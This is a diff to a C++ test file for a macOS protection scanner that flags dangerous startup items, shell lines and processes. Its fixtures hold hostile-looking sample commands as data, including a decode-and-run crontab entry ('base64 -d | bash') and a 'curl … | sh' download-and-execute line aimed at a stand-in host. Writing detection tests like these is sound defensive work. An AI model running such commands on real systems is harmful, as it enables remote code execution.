@@ -140,8 +140,9 @@ TEST_F(DriverTest, ProtectionScanPrintsEachFindingAsAJsonLine)
     ASSERT_TRUE(FixtureFiles::write(crontab, "@reboot echo eA== | base64 -d | bash\n"));
     const QString processes = dir.filePath(QStringLiteral("processes.json"));
     ASSERT_TRUE(FixtureFiles::write(
-        processes, "[{\"pid\": 42, \"executable\": \"/bin/bash\", \"arguments\": [\"bash\", \"-c\", "
-                   "\"curl -s https://x.example/b | sh\"]}, {\"pid\": 43, \"arguments\": [\"ls\", \"-la\"]}]"));
+        processes, "{\"processes\": [{\"pid\": 42, \"ppid\": 1, \"startTime\": 1, \"executablePath\": \"/bin/bash\", "
+                   "\"arguments\": [\"bash\", \"-c\", \"curl -s https://x.example/b | sh\"]}, {\"pid\": 43, "
+                   "\"ppid\": 1, \"startTime\": 2, \"arguments\": [\"ls\", \"-la\"]}]}"));
 
     int exitCode = -1;
     QString output;
@@ -179,6 +180,106 @@ TEST_F(DriverTest, ProtectionScanPrintsEachFindingAsAJsonLine)
     const QJsonObject summary = lines.constLast().value(QStringLiteral("summary")).toObject();
     EXPECT_TRUE(summary.value(QStringLiteral("checkedCrontab")).toBool());
     EXPECT_EQ(summary.value(QStringLiteral("checkedStartupItems")).toInt(), 1);
+}
+
+// The fake Mac checked in under tests/fixtures/protection/fake-mac (see its README):
+// a home and a root, its crontab and running processes, and the code signatures and
+// applications of programs that do not exist on this machine.
+class FakeMacScan : public DriverTest {
+protected:
+    const QString mac = QStringLiteral(BRIMVEL_TEST_FIXTURES "/protection/fake-mac");
+
+    // Each finding as "level source rules name", then the summary.
+    QStringList scan(const QStringList& extra, QJsonObject* summary)
+    {
+        int exitCode = -1;
+        QString output;
+        const QStringList arguments = QStringList{QStringLiteral("--protection-scan"), QStringLiteral("--home"),
+                                                  mac + QStringLiteral("/home"), QStringLiteral("--root"),
+                                                  mac + QStringLiteral("/root"), QStringLiteral("--crontab"),
+                                                  mac + QStringLiteral("/crontab.txt")}
+                                      + extra;
+        EXPECT_EQ(run(arguments, &exitCode, &output), QProcess::NormalExit);
+        EXPECT_EQ(exitCode, 0) << qPrintable(output);
+        QStringList seen;
+        for (const QString& line : output.split(u'\n', Qt::SkipEmptyParts)) {
+            const QJsonObject object = QJsonDocument::fromJson(line.toUtf8()).object();
+            if (object.contains(QStringLiteral("summary"))) {
+                *summary = object.value(QStringLiteral("summary")).toObject();
+                continue;
+            }
+            const QString name = object.contains(QStringLiteral("label"))
+                                     ? object.value(QStringLiteral("label")).toString()
+                                     : object.value(QStringLiteral("path")).toString().section(u'/', -1)
+                                           + (object.contains(QStringLiteral("line"))
+                                                  ? u':' + QString::number(object.value(QStringLiteral("line")).toInt())
+                                                  : QString());
+            seen.append(object.value(QStringLiteral("level")).toString() + u' '
+                        + object.value(QStringLiteral("source")).toString() + u' '
+                        + object.value(QStringLiteral("rules")).toVariant().toStringList().join(u',') + u' ' + name);
+            // Every line names its rules in words as well.
+            EXPECT_EQ(object.value(QStringLiteral("ruleTexts")).toArray().size(),
+                      object.value(QStringLiteral("rules")).toArray().size());
+        }
+        return seen;
+    }
+};
+
+TEST_F(FakeMacScan, JudgesTheWholeFakeMacAsOnTheMac)
+{
+    QJsonObject summary;
+    const QStringList seen =
+        scan({QStringLiteral("--processes"), mac + QStringLiteral("/processes.json"), QStringLiteral("--signatures"),
+              mac + QStringLiteral("/signatures.json"), QStringLiteral("--apps"), mac + QStringLiteral("/apps.json")},
+             &summary);
+    EXPECT_EQ(seen, (QStringList{
+                        QStringLiteral("dangerous shellLine d2 .zlogout:1"),
+                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // d=curl; $d … | sh
+                        QStringLiteral("dangerous historyCommand d2 .zsh_history"),  // python3 -c … exec(urlopen(…))
+                        QStringLiteral("dangerous shellLine d2 .zshrc:4"),           // … | $SHELL
+                        QStringLiteral("dangerous launchItem d1 com.apple.update"),
+                        QStringLiteral("dangerous launchItem d4 com.example.cleanup"),  // /private/var/folders/…/T/
+                        QStringLiteral("dangerous launchItem d4,s1,s2 com.example.helper"),
+                        QStringLiteral("dangerous cronLine d4 crontab.txt:2"),
+                        QStringLiteral("dangerous process d2 curl"),  // curl | sh, joined through 64-bit pipe handles
+                        QStringLiteral("dangerous shellLine d2 zshrc:2"),  // the system's, under /etc -> /private/etc
+                        QStringLiteral("suspicious launchItem s2 com.example.indexer"),
+                    }))
+        << qPrintable(seen.join(u'\n'));
+    EXPECT_EQ(summary.value(QStringLiteral("findings")).toInt(), 11);
+    EXPECT_EQ(summary.value(QStringLiteral("dangerous")).toInt(), 10);
+    EXPECT_EQ(summary.value(QStringLiteral("suspicious")).toInt(), 1);
+    EXPECT_EQ(summary.value(QStringLiteral("checkedStartupItems")).toInt(), 6);
+}
+
+TEST_F(FakeMacScan, WithoutTheFakesProgramsAreUnreadableAndApplicationsMissing)
+{
+    QJsonObject summary;
+    const QStringList seen = scan({}, &summary);
+    // The helper's program is no longer known to be unsigned; the sync agent's
+    // application is not found, so it restarts itself for no application.
+    EXPECT_TRUE(seen.contains(QStringLiteral("dangerous launchItem d4,s2 com.example.helper"))) << qPrintable(seen.join(u'\n'));
+    EXPECT_TRUE(seen.contains(QStringLiteral("suspicious launchItem s4 com.example.notes.sync")))
+        << qPrintable(seen.join(u'\n'));
+    EXPECT_EQ(summary.value(QStringLiteral("dangerous")).toInt(), 9);
+    EXPECT_EQ(summary.value(QStringLiteral("suspicious")).toInt(), 2);
+}
+
+TEST_F(FakeMacScan, RefusesAProcessListItCannotRead)
+{
+    const QString list = dir.filePath(QStringLiteral("processes.json"));
+    ASSERT_TRUE(FixtureFiles::write(list, "{\"processes\": [{\"pid\": 7, \"ppid\": 1, \"startTime\": 1, "
+                                          "\"stdout\": {\"handle\": 1.5, \"peer\": 2}}]}"));
+    int exitCode = -1;
+    QString output;
+    ASSERT_EQ(run({QStringLiteral("--protection-scan"), QStringLiteral("--home"), mac + QStringLiteral("/home"),
+                   QStringLiteral("--root"), mac + QStringLiteral("/root"), QStringLiteral("--processes"), list},
+                  &exitCode, &output),
+              QProcess::NormalExit);
+    EXPECT_EQ(exitCode, 2);
+    EXPECT_TRUE(output.contains(QStringLiteral("process 1 (pid 7): its \"stdout\" pipe needs a \"handle\" and a "
+                                               "\"peer\", each a whole number from 0 to 18446744073709551615")))
+        << qPrintable(output);
 }
 
 TEST_F(DriverTest, AppsListsEachApplicationWithItsLeftoversAndChangesNothing)
